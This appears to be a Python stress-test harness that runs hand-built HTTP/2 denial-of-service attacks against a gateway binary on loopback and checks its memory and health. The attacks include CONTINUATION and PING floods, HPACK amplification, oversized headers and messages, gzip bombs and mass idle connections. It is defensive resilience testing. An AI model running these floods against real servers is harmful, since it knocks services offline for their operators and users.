#!/usr/bin/env python3
"""Hostile HTTP/2 clients against a gateway binary, on loopback only.

Each case starts a fresh gateway (ext_proc and admin endpoint on 127.0.0.1),
runs one attack for a bounded time with raw HTTP/2 frames, and meanwhile
samples the gateway's resident memory, times "/healthz" and runs ordinary
ext_proc exchanges (one during the attack, one after it). One line per case;
the exit status is 1 when a case misses its goals (peak resident memory under
--rss-goal-mib, every probe answered within --probe-goal-ms, both exchanges
answered, the process alive).

Only the Python standard library is used: frames and HPACK literals are
written by hand, which is all an attacker needs.
"""

import argparse
import json
import os
import resource
import select
import signal
import socket
import struct
import subprocess
import sys
import tempfile
import threading
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, RST, SETTINGS, PING, GOAWAY, WINDOW, CONT = 0, 1, 3, 4, 6, 7, 8, 9
END_STREAM, ACK, END_HEADERS = 0x1, 0x1, 0x4
PROCESS = b"/envoy.service.ext_proc.v3.ExternalProcessor/Process"


def frame(ftype, flags, stream, payload=b""):
    n = len(payload)
    return struct.pack(">BHBBI", n >> 16, n & 0xFFFF, ftype, flags,
                       stream & 0x7FFFFFFF) + payload


def hint(value, prefix_bits, first=0):
    """An HPACK integer with an N-bit prefix; `first` holds the high bits."""
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([first | value])
    out = bytearray([first | limit])
    value -= limit
    while value >= 128:
        out.append((value & 0x7F) | 0x80)
        value >>= 7
    out.append(value)
    return bytes(out)


def literal(name, value, indexed=False):
    """A literal field with a new name, without Huffman coding; `indexed`
    adds it to the dynamic table."""
    first = b"\x40" if indexed else b"\x00"
    return first + hint(len(name), 7) + name + hint(len(value), 7) + value


def request_block(path=PROCESS):
    return b"".join(literal(k, v) for k, v in [
        (b":method", b"POST"), (b":scheme", b"http"), (b":path", path),
        (b":authority", b"gateway"), (b"content-type", b"application/grpc"),
        (b"te", b"trailers")])


def settings_frame():
    # A generous window so that flow control does not hold an attack back.
    return frame(SETTINGS, 0, 0, struct.pack(">HI", 4, 1 << 30))


def grpc_message(payload):
    return b"\x00" + struct.pack(">I", len(payload)) + payload


def connect(port, timeout=5.0):
    s = socket.create_connection(("127.0.0.1", port), timeout=timeout)
    s.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    return s


def read_frames(sock, deadline):
    """Yields (type, flags, stream, payload) until the peer closes or the
    deadline passes."""
    buf = b""
    while time.monotonic() < deadline:
        while len(buf) >= 9:
            n = (buf[0] << 16) | (buf[1] << 8) | buf[2]
            if len(buf) < 9 + n:
                break
            ftype, flags = buf[3], buf[4]
            stream = struct.unpack(">I", buf[5:9])[0] & 0x7FFFFFFF
            yield ftype, flags, stream, buf[9:9 + n]
            buf = buf[9 + n:]
        r, _, _ = select.select([sock], [], [],
                                max(0.0, deadline - time.monotonic()))
        if not r:
            return
        try:
            chunk = sock.recv(65536)
        except OSError:
            return
        if not chunk:
            return
        buf += chunk


def exchange(port, timeout=5.0):
    """One ordinary ext_proc exchange: request headers answered, then a
    half-close answered by trailers. Returns (ok, detail)."""
    deadline = time.monotonic() + timeout
    try:
        s = connect(port, timeout)
    except OSError as e:
        return False, "connect: %s" % e
    try:
        # ProcessingRequest{request_headers: {}}
        s.sendall(PREFACE + settings_frame() +
                  frame(HEADERS, END_HEADERS, 1, request_block()) +
                  frame(DATA, 0, 1, grpc_message(b"\x12\x00")))
        answered = False
        for ftype, flags, stream, payload in read_frames(s, deadline):
            if ftype == SETTINGS and not flags & ACK:
                s.sendall(frame(SETTINGS, ACK, 0))
            elif ftype == PING and not flags & ACK:
                s.sendall(frame(PING, ACK, 0, payload))
            elif ftype == GOAWAY:
                return False, "goaway"
            elif ftype == RST and stream == 1:
                return False, "reset"
            elif ftype == DATA and stream == 1 and len(payload) > 5:
                if not answered:
                    answered = True
                    s.sendall(frame(DATA, END_STREAM, 1))
            elif ftype == HEADERS and stream == 1 and flags & END_STREAM:
                return (answered, "ok" if answered else "trailers only")
        return False, "timeout" if time.monotonic() >= deadline else "closed"
    except OSError as e:
        return False, str(e)
    finally:
        s.close()


def probe(port, timeout=5.0):
    """GET /healthz; returns the seconds it took, or None."""
    t0 = time.monotonic()
    try:
        with socket.create_connection(("127.0.0.1", port),
                                      timeout=timeout) as s:
            s.sendall(b"GET /healthz HTTP/1.1\r\nHost: a\r\n"
                      b"Connection: close\r\n\r\n")
            got = b""
            while b"\r\n" not in got:
                chunk = s.recv(4096)
                if not chunk:
                    break
                got += chunk
        if got.startswith(b"HTTP/1.1 200"):
            return time.monotonic() - t0
    except OSError:
        pass
    return None


def free_port():
    with socket.socket() as s:
        s.bind(("127.0.0.1", 0))
        return s.getsockname()[1]


def status_kib(pid, key):
    try:
        with open("/proc/%d/status" % pid) as f:
            for line in f:
                if line.startswith(key + ":"):
                    return int(line.split()[1])
    except OSError:
        pass
    return 0


# ---------------------------------------------------------------- attacks
# Each takes the ext_proc port, a stop event, an event it sets once the
# attack is under way and a time bound in seconds, and returns a short text
# of what it sent. Those that set no event are under way at once.


class Sender:
    """A connection that an attack writes to until told to stop or until the
    gateway closes it; counts the bytes that went out."""

    def __init__(self, port):
        self.sock = connect(port)
        self.sock.settimeout(0.5)
        self.sent = 0
        self.open = True

    def send(self, data, stop):
        view = memoryview(data)
        while view and self.open and not stop.is_set():
            try:
                n = self.sock.send(view)
            except socket.timeout:
                continue
            except OSError:
                self.open = False
                return False
            self.sent += n
            view = view[n:]
        return self.open and not stop.is_set()

    def close(self):
        self.sock.close()


def mib(n):
    return "%.1f MiB" % (n / 1048576.0)


def attack_continuation(port, stop, ready, seconds):
    """One header block that never ends: HEADERS, then CONTINUATION frames
    of small complete fields."""
    c = Sender(port)
    field = literal(b"x-a", b"v" * 100)
    cont = frame(CONT, 0, 1, field * (16000 // len(field)))
    c.send(PREFACE + settings_frame() + frame(HEADERS, 0, 1, request_block()),
           stop)
    end = time.monotonic() + seconds
    while time.monotonic() < end and c.send(cont * 64, stop):
        pass
    c.close()
    return "%s sent, cut=%s" % (mib(c.sent), not c.open)


def attack_hpack_reuse(port, stop, ready, seconds):
    """Streams each referencing one 4 KB dynamic-table entry 3,900 times."""
    c = Sender(port)
    big = literal(b"x-b", b"b" * 4000, indexed=True)
    refs = b"\xbe" * 3900  # index 62: the newest dynamic entry
    c.send(PREFACE + settings_frame(), stop)
    end = time.monotonic() + seconds
    stream, streams = 1, 0
    while time.monotonic() < end and streams < 2500:
        block = request_block() + (big if stream == 1 else b"") + refs
        if not c.send(frame(HEADERS, END_HEADERS, stream, block), stop):
            break
        stream += 2
        streams += 1
    c.close()
    return "%d streams, %s sent, cut=%s" % (streams, mib(c.sent), not c.open)


def attack_big_header(port, stop, ready, seconds):
    """One header value of 32 MiB."""
    c = Sender(port)
    size = 32 << 20
    block = b"\x00" + hint(3, 7) + b"x-c" + hint(size, 7)
    c.send(PREFACE + settings_frame() +
           frame(HEADERS, 0, 1, request_block() + block), stop)
    chunk = b"c" * 16384
    left = size
    end = time.monotonic() + seconds
    while left > 0 and time.monotonic() < end:
        n = min(left, len(chunk))
        left -= n
        if not c.send(frame(CONT, END_HEADERS if left == 0 else 0, 1,
                            chunk[:n]), stop):
            break
    # Hold the connection for the rest of the time: the work is the server's.
    while time.monotonic() < end and not stop.is_set() and c.open:
        time.sleep(0.1)
    c.close()
    return "%s sent, cut=%s" % (mib(c.sent), not c.open)


class Flow:
    """The send side of one connection under HTTP/2 flow control: DATA
    frames go out as the windows the gateway grants allow."""

    def __init__(self, sock, streams):
        self.sock = sock
        self.conn_window, self.initial = 65535, 65535
        self.windows = {sid: self.initial for sid in streams}
        self.out = bytearray()
        self.inbuf = b""
        self.closed = False
        self.resets = 0
        self.ended = 0

    def queue(self, sid, body, chunk=16384):
        """Queues as much of `body` (bytes or memoryview) on stream `sid` as
        its window allows; returns what is left."""
        while (body and len(self.out) < (1 << 20) and
               self.windows.get(sid, 0) > 0 and self.conn_window > 0):
            n = min(len(body), chunk, self.windows[sid], self.conn_window)
            self.out += frame(DATA, 0, sid, body[:n])
            body = body[n:]
            self.windows[sid] -= n
            self.conn_window -= n
        return body

    def pump(self, timeout=0.2):
        """Moves bytes both ways once and applies what the gateway sent."""
        r, w, _ = select.select([self.sock], [self.sock] if self.out else [],
                                [], timeout)
        try:
            if w:
                n = self.sock.send(self.out)
                del self.out[:n]
            if r:
                got = self.sock.recv(1 << 16)
                if not got:
                    self.closed = True
                self.inbuf += got
        except BlockingIOError:
            pass
        except OSError:
            self.closed = True
        while len(self.inbuf) >= 9:
            n = (self.inbuf[0] << 16) | (self.inbuf[1] << 8) | self.inbuf[2]
            if len(self.inbuf) < 9 + n:
                break
            ftype, flags = self.inbuf[3], self.inbuf[4]
            sid = struct.unpack(">I", self.inbuf[5:9])[0] & 0x7FFFFFFF
            payload = self.inbuf[9:9 + n]
            self.inbuf = self.inbuf[9 + n:]
            if ftype == WINDOW and n == 4:
                inc = struct.unpack(">I", payload)[0] & 0x7FFFFFFF
                if sid == 0:
                    self.conn_window += inc
                elif sid in self.windows:
                    self.windows[sid] += inc
            elif ftype == SETTINGS and not flags & ACK:
                for off in range(0, n - 5, 6):
                    key, val = struct.unpack(">HI", payload[off:off + 6])
                    if key == 4:
                        for s in self.windows:
                            self.windows[s] += val - self.initial
                        self.initial = val
                self.out += frame(SETTINGS, ACK, 0)
            elif ftype == RST and sid in self.windows:
                del self.windows[sid]
                self.resets += 1
            elif ftype == HEADERS and flags & END_STREAM and sid in self.windows:
                del self.windows[sid]
                self.ended += 1
            elif ftype == GOAWAY:
                self.closed = True


def attack_big_message(port, stop, ready, seconds):
    """4 streams each declaring a 1 GiB message, then sending it within the
    flow-control windows the gateway grants."""
    sock = connect(port)
    sock.setblocking(False)
    streams = [1 + 2 * i for i in range(4)]
    flow = Flow(sock, streams)
    flow.out += PREFACE + settings_frame()
    for sid in streams:
        flow.out += frame(HEADERS, END_HEADERS, sid, request_block())
        flow.out += frame(DATA, 0, sid, b"\x00" + struct.pack(">I", 1 << 30))
        flow.windows[sid] -= 5
    flow.conn_window -= 20
    sent = 0
    chunk = b"m" * 16384
    end = time.monotonic() + seconds
    while time.monotonic() < end and not stop.is_set() and not flow.closed:
        for sid in list(flow.windows):
            while len(flow.out) < (1 << 20) and flow.windows.get(sid, 0) > 0:
                left = flow.queue(sid, chunk)
                sent += len(chunk) - len(left)
                if left:
                    break
        flow.pump()
    sock.close()
    return "%s of message bytes sent, cut=%s" % (mib(sent), flow.closed)


_BOMBS = {}


def gzip_bomb(expanded, wbits=31):
    """`expanded` zero bytes compressed (gzip for wbits 31, zlib for 15);
    zeros shrink about a thousand times."""
    key = (expanded, wbits)
    if key not in _BOMBS:
        import zlib
        c = zlib.compressobj(9, zlib.DEFLATED, wbits, 9, zlib.Z_RLE)
        zeros = bytes(1 << 20)
        parts = [c.compress(zeros) for _ in range(expanded >> 20)]
        _BOMBS[key] = b"".join(parts) + c.flush()
    return _BOMBS[key]


def attack_gzip(port, stop, ready, seconds, expanded=256 << 20, streams=24):
    """Streams whose one message is `expanded` zero bytes compressed (about
    250 KiB on the wire each), on one connection, four at a time: in turn
    declared gzip, declared deflate, and flagged compressed without a
    declared encoding."""
    kinds = [(b"gzip", gzip_bomb(expanded, 31)),
             (b"deflate", gzip_bomb(expanded, 15)),
             (None, gzip_bomb(expanded, 31))]
    sock = connect(port)
    sock.setblocking(False)
    flow = Flow(sock, [])
    flow.out += PREFACE + settings_frame()
    bodies = {}
    opened = 0
    end = time.monotonic() + seconds
    while time.monotonic() < end and not stop.is_set() and not flow.closed:
        while opened < streams and len(flow.windows) < 4:
            encoding, bomb = kinds[opened % len(kinds)]
            sid = 1 + 2 * opened
            opened += 1
            block = request_block()
            if encoding:
                block += literal(b"grpc-encoding", encoding)
            flow.windows[sid] = flow.initial
            flow.out += frame(HEADERS, END_HEADERS, sid, block)
            bodies[sid] = memoryview(b"\x01" + struct.pack(">I", len(bomb)) +
                                     bomb)
        for sid in list(bodies):
            if sid not in flow.windows:
                del bodies[sid]
                continue
            bodies[sid] = flow.queue(sid, bodies[sid])
            if not bodies[sid]:
                del bodies[sid]
                flow.out += frame(DATA, END_STREAM, sid)
        if opened == streams and not flow.windows:
            break
        flow.pump()
    sock.close()
    return ("%d streams of %s expanding to %s each: %d ended, %d reset, "
            "cut=%s" % (opened, mib(len(kinds[0][1])), mib(expanded),
                        flow.ended, flow.resets, flow.closed))


def attack_ping_flood(port, stop, ready, seconds):
    """PING frames from 30 connections that never read the replies."""
    conns = [Sender(port) for _ in range(30)]
    pings = b"".join(frame(PING, 0, 0, struct.pack(">Q", i))
                     for i in range(1000))
    for c in conns:
        c.send(PREFACE + settings_frame(), stop)
    end = time.monotonic() + seconds

    def flood(c):
        while time.monotonic() < end and c.send(pings, stop):
            pass

    threads = [threading.Thread(target=flood, args=(c,)) for c in conns]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    sent = sum(c.sent for c in conns)
    cut = sum(1 for c in conns if not c.open)
    for c in conns:
        c.close()
    return "%s sent, %d of 30 connections cut" % (mib(sent), cut)


def attack_metadata(port, stop, ready, seconds):
    """100 streams with 15 MiB of metadata each, 10 per connection, left
    open."""
    conns = [Sender(port) for _ in range(10)]
    fields = literal(b"x-d", b"d" * 8000) * 2
    per_stream = 15 << 20
    end = time.monotonic() + seconds

    def fill(c):
        c.send(PREFACE + settings_frame(), stop)
        for k in range(10):
            sid = 1 + 2 * k
            c.send(frame(HEADERS, 0, sid, request_block()), stop)
            n = 0
            while n < per_stream and time.monotonic() < end:
                n += len(fields)
                flags = END_HEADERS if n >= per_stream else 0
                if not c.send(frame(CONT, flags, sid, fields), stop):
                    return

    threads = [threading.Thread(target=fill, args=(c,)) for c in conns]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    # Hold the streams open for the rest of the time.
    while time.monotonic() < end and not stop.is_set():
        time.sleep(0.1)
    sent = sum(c.sent for c in conns)
    cut = sum(1 for c in conns if not c.open)
    for c in conns:
        c.close()
    return "%s sent, %d of 10 connections cut" % (mib(sent), cut)


def attack_idle(port, stop, ready, seconds, count=20000, workers=4):
    """Idle connections: half silent, half sending only the preface, held
    by worker processes (each has its own open-files limit)."""
    procs = [subprocess.Popen(
        [sys.executable, os.path.abspath(__file__), "--idle-worker",
         "%d,%d,%f" % (port, count // workers, seconds)],
        stdout=subprocess.PIPE, text=True) for _ in range(workers)]
    # Each worker prints "open" once all its connections are made.
    for p in procs:
        p.stdout.readline()
    ready.set()
    outs = [p.communicate()[0].strip() for p in procs]
    totals = [0, 0, 0]
    for o in outs:
        for i, v in enumerate((o or "0 0 0").split()):
            totals[i] += int(v)
    return "%d opened, %d not closed by the gateway at the end, %d failed" % (
        tuple(totals))


def idle_worker(job):
    port, count, seconds = job.split(",")
    port, count, seconds = int(port), int(count), float(seconds)
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
    socks = []
    refused = 0
    for i in range(count):
        try:
            s = socket.socket()
        except OSError:
            refused += 1
            continue
        s.setblocking(False)
        if s.connect_ex(("127.0.0.1", port)) not in (0, 115):  # EINPROGRESS
            s.close()
            refused += 1
            continue
        socks.append(s)
    # Connections complete in the kernel; send the preface on half of them
    # once they have.
    for i, s in enumerate(socks):
        if i % 2:
            try:
                s.send(PREFACE)
            except OSError:
                pass
    opened = len(socks)
    print("open", flush=True)
    end = time.monotonic() + seconds
    while time.monotonic() < end:
        time.sleep(0.1)
    # Readable means closed (or reset) by the gateway: it never answers.
    poller = select.poll()
    for s in socks:
        poller.register(s, select.POLLIN)
    closed = len(poller.poll(0))
    alive = len(socks) - closed
    for s in socks:
        s.close()
    print(opened, alive, refused, flush=True)


CASES = {
    "continuation": attack_continuation,
    "hpack_reuse": attack_hpack_reuse,
    "big_header": attack_big_header,
    "big_message": attack_big_message,
    "gzip_message": attack_gzip,
    "ping_flood": attack_ping_flood,
    "metadata_100x15": attack_metadata,
    "idle_20000": attack_idle,
}
CHEAP = ["continuation", "hpack_reuse", "big_header", "big_message",
         "gzip_message", "ping_flood", "metadata_100x15"]


# ------------------------------------------------------------ the harness


class Gateway:
    def __init__(self, binary, extra, nofile, logdir):
        self.port = free_port()
        self.admin = free_port()
        args = [binary, "--addr", "127.0.0.1:%d" % self.port,
                "--observability-json",
                json.dumps({"Metrics": {"Prometheus": {"Port": self.admin}}})]
        args += extra
        self.log = open(os.path.join(logdir, "gateway-%d.log" % self.port),
                        "wb")

        # Never above this process's own hard limit, which only a
        # privileged process could raise.
        hard = min(nofile[1], resource.getrlimit(resource.RLIMIT_NOFILE)[1])
        nofile = (min(nofile[0], hard), hard)

        def limits():
            resource.setrlimit(resource.RLIMIT_NOFILE, nofile)

        self.proc = subprocess.Popen(args, stdout=self.log,
                                     stderr=subprocess.STDOUT,
                                     preexec_fn=limits)
        deadline = time.monotonic() + 20
        while time.monotonic() < deadline:
            if self.proc.poll() is not None:
                raise RuntimeError("gateway exited at start")
            if probe(self.admin, 1.0) is not None:
                break
            time.sleep(0.05)
        else:
            raise RuntimeError("gateway did not answer /healthz")

    def stop(self):
        if self.proc.poll() is None:
            self.proc.send_signal(signal.SIGTERM)
            try:
                self.proc.wait(5)
            except subprocess.TimeoutExpired:
                self.proc.kill()
                self.proc.wait()
        self.log.close()


def run_case(name, args, logdir):
    gw = Gateway(args.gateway, args.gateway_arg,
                 (args.gateway_nofile_soft, args.gateway_nofile_hard), logdir)
    pid = gw.proc.pid
    stop = threading.Event()
    peak = [0]
    killed = [False]
    probes = []

    def monitor():
        while not stop.is_set():
            rss = status_kib(pid, "VmRSS")
            peak[0] = max(peak[0], rss)
            if rss > args.rss_kill_mib * 1024:
                killed[0] = True
                gw.proc.kill()
                stop.set()
            time.sleep(0.02)

    def prober():
        while not stop.is_set():
            t0 = time.monotonic()
            probes.append(probe(gw.admin, 5.0))
            time.sleep(max(0.0, 0.2 - (time.monotonic() - t0)))

    watchers = [threading.Thread(target=monitor),
                threading.Thread(target=prober)]
    for t in watchers:
        t.start()
    result = {}

    ready = threading.Event()

    def attacker():
        try:
            result["sent"] = CASES[name](gw.port, stop, ready, args.seconds)
        except OSError as e:
            result["sent"] = "attack failed: %s" % e
        ready.set()

    t0 = time.monotonic()
    att = threading.Thread(target=attacker)
    att.start()
    if name != "idle_20000":
        ready.set()
    ready.wait(120)
    # The ordinary exchange in the middle of the attack.
    time.sleep(min(args.seconds / 2.0, 2.0))
    during = exchange(gw.port)
    att.join()
    elapsed = time.monotonic() - t0
    time.sleep(1.0)
    after = exchange(gw.port)
    stop.set()
    for t in watchers:
        t.join()
    rss_after = status_kib(pid, "VmRSS")
    hwm = status_kib(pid, "VmHWM")
    alive = gw.proc.poll() is None and not killed[0]
    gw.stop()
    answered = [p for p in probes if p is not None]
    worst = max(answered) if answered else None
    missed = sum(1 for p in probes if p is None or p > args.probe_goal_ms /
                 1000.0)
    peak_kib = max(peak[0], hwm)
    ok = (alive and during[0] and after[0] and missed == 0 and
          peak_kib <= args.rss_goal_mib * 1024)
    return {
        "case": name, "peak_rss_mib": round(peak_kib / 1024.0, 1),
        "rss_after_mib": round(rss_after / 1024.0, 1),
        "healthz_max_ms": None if worst is None else round(worst * 1000, 1),
        "probes": len(probes), "probes_missed": missed,
        "exchange_during": during[1], "exchange_after": after[1],
        "alive": alive, "killed_over_mib": args.rss_kill_mib if killed[0]
        else None, "seconds": round(elapsed, 1), "attack": result.get("sent"),
        "ok": ok,
    }


def main():
    if len(sys.argv) == 3 and sys.argv[1] == "--idle-worker":
        idle_worker(sys.argv[2])
        return 0
    p = argparse.ArgumentParser(description=__doc__.split("\n")[0])
    p.add_argument("--gateway", required=True, help="gateway binary")
    p.add_argument("--cases", default="all",
                   help="comma-separated cases, 'cheap' or 'all' (%s)" %
                   ", ".join(CASES))
    p.add_argument("--seconds", type=float, default=8.0,
                   help="time bound of each attack")
    p.add_argument("--gateway-arg", action="append", default=[],
                   help="extra argument for the gateway (repeatable)")
    p.add_argument("--gateway-nofile-soft", type=int, default=1024,
                   help="the gateway's open-files soft limit at start")
    p.add_argument("--gateway-nofile-hard", type=int, default=524288,
                   help="the gateway's open-files hard limit")
    p.add_argument("--rss-goal-mib", type=int, default=512)
    p.add_argument("--probe-goal-ms", type=int, default=1000)
    p.add_argument("--rss-kill-mib", type=int, default=4096,
                   help="kill the gateway above this, to protect the host")
    p.add_argument("--json", action="store_true", help="one JSON per line")
    args = p.parse_args()
    if args.cases == "all":
        names = list(CASES)
    elif args.cases == "cheap":
        names = CHEAP
    else:
        names = args.cases.split(",")
    for n in names:
        if n not in CASES:
            p.error("unknown case %s" % n)
    failed = 0
    with tempfile.TemporaryDirectory() as logdir:
        if not args.json:
            print("%-16s %9s %9s %10s %7s %-9s %-9s %s" % (
                "case", "peak MiB", "after MiB", "healthz ms", "missed",
                "during", "after", "attack"))
        for n in names:
            r = run_case(n, args, logdir)
            failed += not r["ok"]
            if args.json:
                print(json.dumps(r), flush=True)
            else:
                print("%-16s %9.1f %9.1f %10s %7s %-9s %-9s %s%s%s" % (
                    n, r["peak_rss_mib"], r["rss_after_mib"],
                    r["healthz_max_ms"], "%d/%d" % (r["probes_missed"],
                                                     r["probes"]),
                    r["exchange_during"], r["exchange_after"], r["attack"],
                    "" if r["alive"] else " DIED",
                    "" if r["ok"] else " FAIL"), flush=True)
    return 1 if failed else 0


if __name__ == "__main__":
    sys.exit(main())
